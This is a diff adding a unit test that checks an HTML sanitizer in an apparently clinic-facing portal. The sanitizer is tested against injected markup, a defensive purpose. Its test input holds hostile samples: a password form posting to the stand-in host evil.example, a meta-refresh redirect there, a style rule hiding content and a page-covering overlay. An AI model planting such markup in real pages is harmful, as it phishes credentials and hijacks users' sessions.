@@ -40,6 +40,27 @@ describe("the instance's markup", () => {
     expect(refused).toEqual(["script", "script", "script"]);
   });
 
+  it("holds to the allow-list of all server markup: no inline style, form, frame or page-covering box", () => {
+    document.body.innerHTML = '<div id="main-region"></div>';
+    const refused: string[] = [];
+    injectCustomHtml(
+      "<style>#main-region{display:none}</style>" +
+        '<form action="https://evil.example/x"><input type="password" name="p"></form>' +
+        '<meta http-equiv="refresh" content="0;url=https://evil.example">' +
+        '<div class="footer" id="clinic-footer" style="position:fixed;inset:0;color:#333">Clinic <b>footer</b></div>' +
+        '<p id="main-region">not the portal\'s</p>',
+      "body",
+      false,
+      { trustedOrigins: TRUSTED, onRefused: (what) => refused.push(what) },
+    );
+    expect(document.body.innerHTML).toBe(
+      '<div id="main-region"></div>' +
+        '<div class="footer" id="clinic-footer" style="color: #333">Clinic <b>footer</b></div>' +
+        "<p>not the portal's</p>",
+    );
+    expect(refused).toEqual(["style", "form", "meta"]);
+  });
+
   it("loads a script of a trusted origin over https, as a fresh element", () => {
     injectCustomHtml(
       '<script src="https://cdn.clinic.example/tag.js" async onload="window.__ran = 1">window.__ran = 2</script>',
